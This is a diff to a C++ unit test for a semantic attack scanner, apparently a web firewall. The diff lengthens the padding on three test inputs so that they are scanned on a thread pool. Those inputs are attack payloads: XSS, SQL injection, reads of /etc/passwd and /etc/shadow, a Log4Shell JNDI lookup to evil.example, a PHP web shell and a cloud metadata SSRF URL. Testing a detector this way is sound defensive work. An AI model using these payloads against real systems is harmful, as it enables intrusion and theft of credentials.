@@ -121,13 +121,14 @@ TEST(SemanticScan, EqualScoresKeepTheEarlierAdapter) {
 }
 
 TEST(SemanticScan, VerdictDoesNotDependOnTaskOrder) {
+  static_assert(kInlineScanBytes < 1280, "the texts below must be scanned on the pool");
   RuleMap m = fullRuleMap(180);
   SemanticConfig c = SemanticScanConfigFrom(150, &m);
   c.EnableXSSSemantic = true;
   const std::vector<std::string> texts = {
-      std::string(300, ' ') + "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd ../../etc/shadow",
-      std::string(280, 'x') + " ${jndi:ldap://evil.example/a} __import__('os').system('id') <?php system($_GET[1]); ?>",
-      std::string(400, 'b') + " http://169.254.169.254/latest/meta-data/ UNION SELECT 1,2,3--",
+      std::string(1300, ' ') + "<img src=x onerror=alert(1)> 1' OR '1'='1 ; cat /etc/passwd ../../etc/shadow",
+      std::string(1280, 'x') + " ${jndi:ldap://evil.example/a} __import__('os').system('id') <?php system($_GET[1]); ?>",
+      std::string(1400, 'b') + " http://169.254.169.254/latest/meta-data/ UNION SELECT 1,2,3--",
   };
   for (const auto& t : texts) {
     semanticResult first = SemanticScan(t, c);
